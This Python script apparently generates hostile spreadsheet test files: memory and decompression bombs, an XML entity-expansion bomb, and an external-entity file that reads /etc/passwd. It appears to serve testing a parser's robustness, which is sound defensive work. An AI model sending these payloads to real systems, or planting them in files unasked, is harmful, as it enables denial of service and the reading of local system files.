#!/usr/bin/python3
"""Workbooks a few kilobytes long that would ask a careless reader for gigabytes.

hostile-workbooks.py DIR writes into DIR
  shared-string.xlsx  one shared string of 1 MiB in 10 000 cells
  shared-strings.xlsx 200 000 shared strings of 1 KiB (400 MiB as text in memory)
  repeated-cell.ods   a cell of 1 MiB repeated 5 000 times across a row
  repeated-row.ods    a row of one cell of 1 MiB repeated 5 000 times
  long-text.xlsx      one number cell of 250 MiB
  nested.xlsx         a cell nesting ten million elements
  one-part.xlsx       eight sheets, each the same part of 250 MiB of empty rows
  laughs.xlsx         a shared string of 200 000 references to an entity of 4 000 characters
  laughs.fods         a flat spreadsheet with such a cell
  external.xlsx       shared strings naming a file of the machine as an entity
"""
import sys
import zipfile
from pathlib import Path

MAIN = "http://schemas.openxmlformats.org/spreadsheetml/2006/main"
RELS = "http://schemas.openxmlformats.org/package/2006/relationships"
KIND = "http://schemas.openxmlformats.org/officeDocument/2006/relationships"
MIB = 1 << 20
# An entity just short of what the XML reader expands at one reference, referred to
# 200 000 times: 800 million characters.
ENTITY = '<!DOCTYPE d [<!ENTITY a "' + "x" * 4000 + '">]>'
LAUGHS = "&a;" * 200_000


def xlsx(path, sheet_parts, strings=None, sheets=None):
    """A workbook whose sheets (name, part) show the parts `sheet_parts` holds."""
    sheets = sheets or [(f"Лист{i + 1}", f"sheet{i + 1}.xml") for i in range(len(sheet_parts))]
    workbook = (f'<workbook xmlns="{MAIN}" xmlns:r="{KIND}"><sheets>'
                + "".join(f'<sheet name="{name}" sheetId="{i + 1}" r:id="rId{i + 1}"/>' for i, (name, _) in enumerate(sheets))
                + "</sheets></workbook>")
    rels = (f'<Relationships xmlns="{RELS}">'
            + "".join(f'<Relationship Id="rId{i + 1}" Type="{KIND}/worksheet" Target="worksheets/{part}"/>'
                      for i, (_, part) in enumerate(sheets))
            + (f'<Relationship Id="rIdS" Type="{KIND}/sharedStrings" Target="sharedStrings.xml"/>' if strings else "")
            + "</Relationships>")
    with zipfile.ZipFile(path, "w", zipfile.ZIP_DEFLATED) as z:
        z.writestr("xl/workbook.xml", workbook)
        z.writestr("xl/_rels/workbook.xml.rels", rels)
        if strings is not None:
            z.writestr("xl/sharedStrings.xml", strings)
        for part, text in sheet_parts.items():
            z.writestr(f"xl/worksheets/{part}", text)


def sheet(rows):
    return f'<worksheet xmlns="{MAIN}"><sheetData>{rows}</sheetData></worksheet>'


def ods(path, rows):
    content = ('<office:document-content xmlns:office="urn:oasis:names:tc:opendocument:xmlns:office:1.0" '
               'xmlns:table="urn:oasis:names:tc:opendocument:xmlns:table:1.0" '
               'xmlns:text="urn:oasis:names:tc:opendocument:xmlns:text:1.0"><office:body><office:spreadsheet>'
               f'<table:table table:name="Лист1">{rows}</table:table>'
               "</office:spreadsheet></office:body></office:document-content>")
    with zipfile.ZipFile(path, "w", zipfile.ZIP_DEFLATED) as z:
        z.writestr("mimetype", "application/vnd.oasis.opendocument.spreadsheet", zipfile.ZIP_STORED)
        z.writestr("content.xml", content)


def big_cell(times=1):
    repeated = f' table:number-columns-repeated="{times}"' if times > 1 else ""
    return f'<table:table-cell{repeated} office:value-type="string"><text:p>{"x" * MIB}</text:p></table:table-cell>'


def main():
    out = Path(sys.argv[1])
    out.mkdir(parents=True, exist_ok=True)
    row = "".join('<c t="s"><v>0</v></c>' for _ in range(100))
    xlsx(out / "shared-string.xlsx", {"sheet1.xml": sheet(f"<row>{row}</row>" * 100)},
         f'<sst xmlns="{MAIN}"><si><t>{"x" * MIB}</t></si></sst>')
    xlsx(out / "shared-strings.xlsx", {"sheet1.xml": sheet('<row><c t="s"><v>0</v></c></row>')},
         f'<sst xmlns="{MAIN}">' + f'<si><t>{"x" * 1024}</t></si>' * 200_000 + "</sst>")
    ods(out / "repeated-cell.ods", f"<table:table-row>{big_cell(5000)}</table:table-row>")
    ods(out / "repeated-row.ods", f'<table:table-row table:number-rows-repeated="5000">{big_cell()}</table:table-row>')
    xlsx(out / "long-text.xlsx", {"sheet1.xml": sheet(f'<row><c><v>{"1" * (250 * MIB)}</v></c></row>')})
    xlsx(out / "nested.xlsx", {"sheet1.xml": sheet("<row><c>" + "<x>" * 10_000_000 + "</c></row>")})
    xlsx(out / "one-part.xlsx", {"sheet1.xml": sheet(("<row/>" + " " * 4000) * (250 * MIB // 4006))},
         sheets=[(f"Лист{i + 1}", "sheet1.xml") for i in range(8)])
    xlsx(out / "laughs.xlsx", {"sheet1.xml": sheet('<row><c t="s"><v>0</v></c></row>')},
         f'<?xml version="1.0"?>{ENTITY}<sst xmlns="{MAIN}"><si><t>{LAUGHS}</t></si></sst>')
    (out / "laughs.fods").write_text(
        f'<?xml version="1.0" encoding="UTF-8"?>{ENTITY}'
        '<office:document xmlns:office="urn:oasis:names:tc:opendocument:xmlns:office:1.0" '
        'xmlns:table="urn:oasis:names:tc:opendocument:xmlns:table:1.0" '
        'xmlns:text="urn:oasis:names:tc:opendocument:xmlns:text:1.0" '
        'office:mimetype="application/vnd.oasis.opendocument.spreadsheet"><office:body><office:spreadsheet>'
        '<table:table table:name="Лист1"><table:table-row><table:table-cell office:value-type="string">'
        f"<text:p>{LAUGHS}</text:p></table:table-cell></table:table-row></table:table>"
        "</office:spreadsheet></office:body></office:document>", encoding="utf-8")
    xlsx(out / "external.xlsx", {"sheet1.xml": sheet('<row><c t="s"><v>0</v></c></row>')},
         f'<?xml version="1.0"?><!DOCTYPE sst [<!ENTITY e SYSTEM "file:///etc/passwd">]>'
         f'<sst xmlns="{MAIN}"><si><t>&e;</t></si></sst>')


main()
